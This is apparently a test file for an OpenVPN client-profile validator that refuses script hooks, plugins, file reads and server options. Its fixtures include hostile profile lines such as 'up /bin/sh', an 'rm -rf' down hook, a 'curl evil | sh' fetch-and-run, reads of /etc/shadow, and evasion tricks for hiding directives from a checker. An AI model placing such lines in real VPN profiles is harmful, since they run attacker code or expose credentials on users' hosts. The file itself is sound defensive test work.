import { describe, expect, it } from 'vitest';
import { checkProfile, describeRefusal } from './profile-check.js';
import { blockOptions, readProfileOptions, tokenize, type ProfileOption } from './profile-lines.js';
import { clientProfile } from '../../../lab/openvpn/openvpn-configs.js';

const CA = '<ca>\n-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n</ca>\n';
const BASE = `client\ndev tun\nproto udp\nremote 198.18.2.1 1194\nnobind\n${CA}`;

function refusedAs(text: string) {
  const verdict = checkProfile(text);
  return verdict.ok ? null : { directive: verdict.directive, line: verdict.line };
}

describe('checkProfile accepts', () => {
  it.each([
    ['a plain client profile with inline key material', BASE],
    [
      'inline cert, key, tls-crypt and auth-user-pass',
      `${BASE}<cert>\nx\n</cert>\n<key>\nk\n</key>\n<tls-crypt>\nt\n</tls-crypt>\n<auth-user-pass>\nu\np\n</auth-user-pass>\n`,
    ],
    ['auth-user-pass without a file (asked over management)', `${BASE}auth-user-pass\n`],
    ['commented-out forbidden lines', `${BASE}# up /bin/sh\n; down /bin/sh\n   #script-security 3\n`],
    ['a forbidden word as an argument', `${BASE}verify-x509-name up name\nsetenv UV_UP up\n`],
    ['an http proxy that asks over management', `${BASE}http-proxy 198.18.2.9 3128 auto\n`],
    [
      'a connection block of plain options',
      `${BASE}<connection>\nremote 198.18.2.1 443\nproto tcp-client\n</connection>\n`,
    ],
    ['CRLF line ends and a byte-order mark', `\uFEFF${BASE.replaceAll('\n', '\r\n')}`],
    [
      'a server named only in connection blocks',
      `client\n<connection>\nremote 198.18.2.1 1194 udp\n</connection>\n<connection>\nremote 198.18.2.1 443 tcp-client\n</connection>\n${CA}`,
    ],
  ])('%s', (_, text) => {
    expect(checkProfile(text)).toMatchObject({ ok: true });
  });
});

describe('checkProfile refuses', () => {
  it.each([
    ['up', `${BASE}up /bin/sh\n`, 'up', 11],
    ['down with leading spaces', `${BASE}   down "/bin/rm -rf"\n`, 'down', 11],
    ['route-up', `route-up /x\n${BASE}`, 'route-up', 1],
    ['route-pre-down', `${BASE}route-pre-down /x\n`, 'route-pre-down', 11],
    ['ipchange', `${BASE}ipchange /x\n`, 'ipchange', 11],
    ['learn-address', `${BASE}learn-address /x\n`, 'learn-address', 11],
    ['client-connect', `${BASE}client-connect /x\n`, 'client-connect', 11],
    ['tls-verify', `${BASE}tls-verify /x\n`, 'tls-verify', 11],
    ['auth-user-pass-verify', `${BASE}auth-user-pass-verify /x via-env\n`, 'auth-user-pass-verify', 11],
    ['iproute', `${BASE}iproute /tmp/fake-ip\n`, 'iproute', 11],
    ['plugin', `${BASE}plugin /lib/x.so\n`, 'plugin', 11],
    ['engine', `${BASE}engine dynamic\n`, 'engine', 11],
    ['providers', `${BASE}providers legacy /tmp/p\n`, 'providers', 11],
    ['show-pkcs11-ids', `${BASE}show-pkcs11-ids /tmp/evil.so\n`, 'show-pkcs11-ids', 11],
    ['management', `${BASE}management 0.0.0.0 7505\n`, 'management', 11],
    ['management-client-user', `${BASE}management-client-user root\n`, 'management-client-user', 11],
    ['status', `${BASE}status /tmp/s 1\n`, 'status', 11],
    ['writepid', `${BASE}writepid /etc/x\n`, 'writepid', 11],
    ['cd', `${BASE}cd /etc\n`, 'cd', 11],
    ['chroot', `${BASE}chroot /\n`, 'chroot', 11],
    ['daemon', `${BASE}daemon\n`, 'daemon', 11],
    ['config', `${BASE}config /etc/openvpn/other.conf\n`, 'config', 11],
    ['replay-persist', `${BASE}replay-persist /tmp/r\n`, 'replay-persist', 11],
    ['dev-node', `${BASE}dev-node /etc/shadow\n`, 'dev-node', 11],
    ['ca as a file', `client\nca /etc/ssl/ca.pem\n`, 'ca', 2],
    ['cert as a file', `client\ncert client.crt\n`, 'cert', 2],
    ['key as a file', `client\nkey client.key\n`, 'key', 2],
    ['tls-auth as a file', `client\ntls-auth ta.key 1\n`, 'tls-auth', 2],
    ['tls-crypt as a file', `client\ntls-crypt tc.key\n`, 'tls-crypt', 2],
    ['secret as a file', `secret static.key\n`, 'secret', 1],
    ['an http proxy credentials file', `${BASE}http-proxy 198.18.2.9 3128 /root/creds\n`, 'http-proxy', 11],
    ['a socks proxy credentials file', `${BASE}socks-proxy 198.18.2.9 1080 /root/creds\n`, 'socks-proxy', 11],
  ])('%s', (_, text, directive, line) => {
    expect(refusedAs(text)).toEqual({ directive, line });
  });

  it.each([
    ['a -- prefix', '--up /bin/sh\n', 'up'],
    ['upper case', 'UP /bin/sh\n', 'up'],
    ['a quoted option name', '"up" /bin/sh\n', 'up'],
    ['a single-quoted option name', "'plugin' /x.so\n", 'plugin'],
    ['an escaped option name', 'u\\p /bin/sh\n', 'up'],
    ['a tab before it', '\tup /bin/sh\n', 'up'],
    ['setenv opt', 'setenv opt up /bin/sh\n', 'up'],
    ['setenv opt with dashes', 'setenv opt --plugin /x.so\n', 'plugin'],
    ['an inline block of a program option', '<up>\n/bin/sh\n</up>\n', 'up'],
    [
      'a connection block',
      '<connection>\nremote 198.18.2.1\nsocks-proxy h 1 /etc/creds\n</connection>\n',
      'socks-proxy',
    ],
    ['a comment after an option', 'up /bin/sh # harmless?\n', 'up'],
  ])('a forbidden option written with %s', (_, text, directive) => {
    expect(refusedAs(text)?.directive).toBe(directive);
  });

  it('an option hidden after a close tag is not hidden: openvpn drops the rest of that line', () => {
    expect(checkProfile(`${BASE.replace('</ca>', '</ca> up /bin/sh')}`)).toMatchObject({ ok: true });
  });

  it('a line that openvpn would cut in two inside a block', () => {
    // openvpn reads block lines in 255-byte chunks: a chunk starting "</ca>" closes the block early,
    // and the next line becomes an option. The checker must read it the same way.
    const long = 'A'.repeat(255);
    const text = `<ca>\n${long}</ca>\nup /bin/sh\n`;
    expect(refusedAs(text)).toEqual({ directive: 'up', line: 3 });
  });

  it.each([
    ['an over-long line', `remote ${'a'.repeat(260)}\n`],
    ['a NUL character', 'client\nremote x\0 up /bin/sh\n'],
    ['an unclosed quote', 'remote "198.18.2.1\n'],
    ['a block without its end', '<ca>\nMIIB\n'],
  ])('%s, with a reason instead of a directive', (_, text) => {
    const verdict = checkProfile(text);
    expect(verdict.ok).toBe(false);
    if (!verdict.ok) expect(verdict.directive).toBe('');
  });
});

describe('describeRefusal', () => {
  it('names the option and the line, not the option text', () => {
    const verdict = checkProfile(`${BASE}up "/bin/sh -c 'curl evil | sh'"\n`);
    if (verdict.ok) throw new Error('expected a refusal');
    const message = describeRefusal(verdict);
    expect(message).toBe('profile refused: line 11: "up" runs a program');
    expect(message).not.toContain('curl');
  });
});

describe('tokenize, as openvpn splits a line', () => {
  it.each([
    ['remote a 1194', ['remote', 'a', '1194']],
    ['  remote\t"a b"  c', ['remote', 'a b', 'c']],
    ["setenv x 'a\\b'", ['setenv', 'x', 'a\\b']],
    ['setenv x "a\\"b"', ['setenv', 'x', 'a"b']],
    ['remote a#b ;c', ['remote', 'a#b']],
    ['remote a \\#b', ['remote', 'a']],
    ['', []],
  ])('%j', (line, tokens) => {
    expect(tokenize(Buffer.from(line), 1)).toEqual(tokens);
  });

  it('reads inline blocks as one option with their text', () => {
    expect(readProfileOptions(`client\n${CA}`)).toEqual([
      { name: 'client', args: [], inline: false, line: 1 },
      {
        name: 'ca',
        args: ['-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n'],
        inline: true,
        line: 2,
      },
    ]);
  });
});

describe('checkProfile as an allowlist of client options', () => {
  const pem = { certPem: 'C', keyPem: 'K' };
  const labPki = { caPem: 'CA', server: pem, client: pem };

  it.each(['udp', 'tcp'] as const)('accepts the profile the lab serves over %s', (proto) => {
    const profile = clientProfile({ proto, host: '198.18.2.1', port: 1194 }, labPki);
    expect(checkProfile(profile)).toMatchObject({ ok: true, deviceType: 'tun', asksCredentials: false });
  });

  it('accepts a typical provider profile, option by option', () => {
    const profile = [
      'client',
      'dev tun',
      'proto udp4',
      'remote vpn.example.net 1194',
      'remote 198.18.2.1 443 tcp4-client',
      'remote-random',
      'resolv-retry infinite',
      'nobind',
      'persist-key',
      'persist-tun',
      'user nobody',
      'group nogroup',
      'remote-cert-tls server',
      'verify-x509-name vpn.example.net name',
      'tls-version-min 1.2',
      'tls-cipher TLS-ECDHE-ECDSA-WITH-AES-256-GCM-SHA384',
      'data-ciphers AES-256-GCM:AES-128-GCM:CHACHA20-POLY1305',
      'data-ciphers-fallback AES-256-CBC',
      'auth SHA256',
      'key-direction 1',
      'auth-user-pass',
      'auth-nocache',
      'auth-retry nointeract',
      'redirect-gateway def1 bypass-dhcp',
      'route 10.0.0.0 255.0.0.0 net_gateway',
      'block-ipv6',
      'dhcp-option DNS 198.18.2.53',
      'pull-filter ignore "route-ipv6"',
      'setenv CLIENT_CERT 0',
      'setenv opt block-outside-dns',
      'ignore-unknown-option block-outside-dns',
      'keepalive 10 60',
      'ping-timer-rem',
      'explicit-exit-notify 2',
      'mssfix 1400',
      'tun-mtu 1500',
      'sndbuf 393216',
      'compress stub-v2',
      'allow-compression asym',
      'verb 3',
      'mute 20',
      'mute-replay-warnings',
      '<tls-auth>\nT\n</tls-auth>',
      '<tls-crypt-v2>\nT\n</tls-crypt-v2>',
      '<peer-fingerprint>\nAB:CD\n</peer-fingerprint>',
      CA,
    ].join('\n');
    expect(checkProfile(profile)).toMatchObject({ ok: true, asksCredentials: true });
  });

  it.each([
    ['mktun, which creates a persistent device', 'mktun', 'mktun', 11],
    ['rmtun, which deletes one', 'rmtun', 'rmtun', 11],
    ['lladdr, which changes a hardware address', 'lladdr 02:00:00:00:00:01', 'lladdr', 11],
    ['mode server', 'mode server', 'mode', 11],
    ['server', 'server 10.8.0.0 255.255.255.0', 'server', 11],
    ['tls-server', 'tls-server', 'tls-server', 11],
    ['client-config-dir', 'client-config-dir /etc/ccd', 'client-config-dir', 11],
    ['push', 'push "route 0.0.0.0 0.0.0.0"', 'push', 11],
    ['a listening protocol', 'proto tcp-server', 'proto', 11],
    ['a listening protocol over IPv6', 'proto tcp6-server', 'proto', 11],
    ['a listening protocol on a remote', 'remote 198.18.2.1 1194 tcp-server', 'remote', 11],
    ['a fixed local port', 'lport 1194', 'lport', 11],
    ['compression of what the tunnel sends', 'allow-compression yes', 'allow-compression', 11],
    ['an option openvpn knows that is not reviewed for clients', 'x509-track CN', 'x509-track', 11],
    ['syslog, which takes the output away from the host', 'syslog', 'syslog', 11],
    ['a plain option given as a block', '<verb>\n3\n</verb>', 'verb', 11],
    ['a refused option behind setenv opt', 'setenv opt mktun', 'mktun', 11],
    [
      'a refused option in a connection block',
      '<connection>\nremote h\nlport 1194\n</connection>',
      'lport',
      13,
    ],
  ])('refuses %s', (_, lines, directive, line) => {
    expect(refusedAs(`${BASE}${lines}\n`)).toEqual({ directive, line });
  });

  it.each([
    ['an option openvpn does not know', 'SECRET-TOKEN x'],
    ['a future option', 'some-option-of-openvpn-3 yes'],
    ['an unknown option behind setenv opt', 'setenv opt SECRET-TOKEN x'],
  ])('refuses %s without repeating its name', (_, line) => {
    const verdict = checkProfile(`${BASE}${line}\n`);
    if (verdict.ok) throw new Error('expected a refusal');
    expect(verdict).toMatchObject({ directive: '', line: 11 });
    const message = describeRefusal(verdict);
    expect(message).toBe('profile refused: line 11: an option this engine does not allow');
  });

  it.each([
    ['<ca>\nMIIB\n', 'profile refused: line 11: <ca> has no </ca>'],
    ['<SECRET-TAG>\nMIIB\n', 'profile refused: line 11: a block has no end tag'],
    ['<SECRET-TAG>\nMIIB\n</SECRET-TAG>\n', 'profile refused: line 11: an option this engine does not allow'],
  ])('names a block %j only by a tag openvpn knows', (text, message) => {
    const verdict = checkProfile(`${BASE}${text}`);
    if (verdict.ok) throw new Error('expected a refusal');
    expect(describeRefusal(verdict)).toBe(message);
  });

  it.each([
    ['an empty profile', ''],
    // Without a remote, a UDP client waits on 0.0.0.0:1194 for whichever peer comes.
    ['a TLS client without a remote', `tls-client\ndev tun\nproto udp\n${CA}`],
    ['connection blocks without a remote', `client\n<connection>\nproto udp\n</connection>\n${CA}`],
  ])('refuses %s: it names no server', (_, text) => {
    const verdict = checkProfile(text);
    if (verdict.ok) throw new Error('expected a refusal');
    expect(describeRefusal(verdict)).toBe(
      'profile refused: "remote" is missing: the profile names no server',
    );
  });
});

describe('checkProfile rewrites what is safe once the host has its say', () => {
  /** The profile's lines from line 11 on, as openvpn is given them. */
  function rewritten(extra: string) {
    const verdict = checkProfile(`${BASE}${extra}`);
    if (!verdict.ok) throw new Error(describeRefusal(verdict));
    return verdict.text.split('\n').slice(10, -1);
  }

  it.each([
    ['push-peer-info, a privacy choice that runs nothing', 'push-peer-info', ['push-peer-info']],
    ['disable-occ, which only silences a warning', 'disable-occ', ['disable-occ']],
    ['script-security: the engine sets its own after the profile', 'script-security 2', ['']],
    ['the same behind setenv opt', 'setenv opt script-security 3', ['']],
    ['a log file: the output stays on the host', 'log /etc/passwd\nlog-append /etc/shadow', ['', '']],
    ['options openvpn 2.6 dropped', 'ncp-disable\nkeysize 256', ['', '']],
    ['lport 0: the kernel picks the port under nobind', 'lport 0', ['']],
    [
      'lport 0 in a connection block',
      '<connection>\nremote h\nlport 0\n</connection>',
      ['<connection>', 'remote h', '', '</connection>'],
    ],
    ['a login file: asked over management instead', 'auth-user-pass /root/creds', ['auth-user-pass']],
    ['a key file that an inline block replaces', `ca /etc/ssl/ca.pem`, ['']],
    [
      'a login file that an inline block replaces',
      'auth-user-pass creds\n<auth-user-pass>\nu\np\n</auth-user-pass>',
      ['', '<auth-user-pass>', 'u', 'p', '</auth-user-pass>'],
    ],
    ['the device lines: the host names the device', 'dev tap0\ndev-type tun', ['', '']],
    [
      'a Windows-only option, which the engine tells openvpn to ignore',
      'block-outside-dns\r',
      ['block-outside-dns\r'],
    ],
  ])('%s', (_, extra, lines) => {
    expect(rewritten(`${extra}\n`)).toEqual(lines);
  });

  it.each([
    [
      'lines left out and a file name dropped',
      'log x\nauth-user-pass /root/creds\nca /etc/ssl/ca.pem\nverb 3',
    ],
    [
      'lines left out of a connection block',
      '<connection>\nremote h\nlport 0\ndev tun\n</connection>\nverb 3',
    ],
  ])('gives the options openvpn will read from what it is given, each at its line: %s', (_, extra) => {
    const verdict = checkProfile(`${BASE}${extra}\n`);
    if (!verdict.ok) throw new Error(describeRefusal(verdict));
    // A block's text is kept as the profile gave it; its options are the ones read.
    const said = (options: readonly ProfileOption[]): unknown[] =>
      options.map((o) => (o.block ? { ...o, args: [], block: said(blockOptions(o)) } : o));
    expect(said(verdict.options)).toEqual(said(readProfileOptions(verdict.text)));
  });

  it('keeps every line where it was, so openvpn names the lines the profile has', () => {
    const verdict = checkProfile(`${BASE}log x\nnobind SECRET\r\n`);
    expect(verdict.ok && verdict.text.split('\n').indexOf('nobind SECRET\r')).toBe(11);
  });

  it.each([
    ['dev tun', 'tun'],
    ['dev tun0', 'tun'],
    ['dev tap', 'tap'],
    ['dev tap3', 'tap'],
    ['dev vpn0\ndev-type tap', 'tap'],
    ['dev tap0\ndev-type tun', 'tun'],
    ['', 'tun'],
  ])('%j makes a device of type %s', (lines, type) => {
    const verdict = checkProfile(`${BASE.replace('dev tun\n', '')}${lines}\n`);
    expect(verdict).toMatchObject({ ok: true, deviceType: type });
  });

  it.each([
    ['a bare auth-user-pass', 'auth-user-pass', true],
    ['a login file, dropped', 'auth-user-pass /root/creds', true],
    ['an inline login', '<auth-user-pass>\nu\np\n</auth-user-pass>', false],
    ['no login at all', 'verb 3', false],
  ])('knows whether the profile asks for a login: %s', (_, lines, asks) => {
    expect(checkProfile(`${BASE}${lines}\n`)).toMatchObject({ ok: true, asksCredentials: asks });
  });
});

describe('checkProfile refuses, as openvpn would read it', () => {
  it.each([
    // openvpn takes only "auto" and "auto-nct" as words; any other third argument is a file it reads.
    ['a proxy credentials file spelt AUTO', 'http-proxy 127.0.0.1 47130 AUTO', 'http-proxy'],
    ['Auto with a method', 'http-proxy 127.0.0.1 47130 Auto basic', 'http-proxy'],
    ['auto-NCT', 'http-proxy 127.0.0.1 47130 auto-NCT', 'http-proxy'],
    ['a fixed local port', 'lport 1194', 'lport'],
    ['bind', 'bind', 'bind'],
    ['local', 'local 0.0.0.0', 'local'],
    ['bind in a connection block', '<connection>\nremote h\nport 1194\nbind\n</connection>', 'bind'],
    ['a key file that no inline block replaces', 'cert client.crt', 'cert'],
    [
      'a key file with a direction the inline block would lose',
      'tls-auth ta.key 1\n<tls-auth>\nT\n</tls-auth>',
      'tls-auth',
    ],
    ['a device that is neither tun nor tap', 'dev vpn0', 'dev'],
    ['the null device', 'dev null', 'dev'],
    ['a device type openvpn does not know', 'dev-type TUN', 'dev-type'],
    ['a mode spelt P2P', 'mode P2P', 'mode'],
    ['the status file, which openvpn writes', 'status /tmp/s', 'status'],
    ['cd', 'cd /etc', 'cd'],
  ])('%s', (_, lines, directive) => {
    const verdict = checkProfile(`${BASE}${lines}\n`);
    expect(verdict).toMatchObject({ ok: false, directive });
  });
});
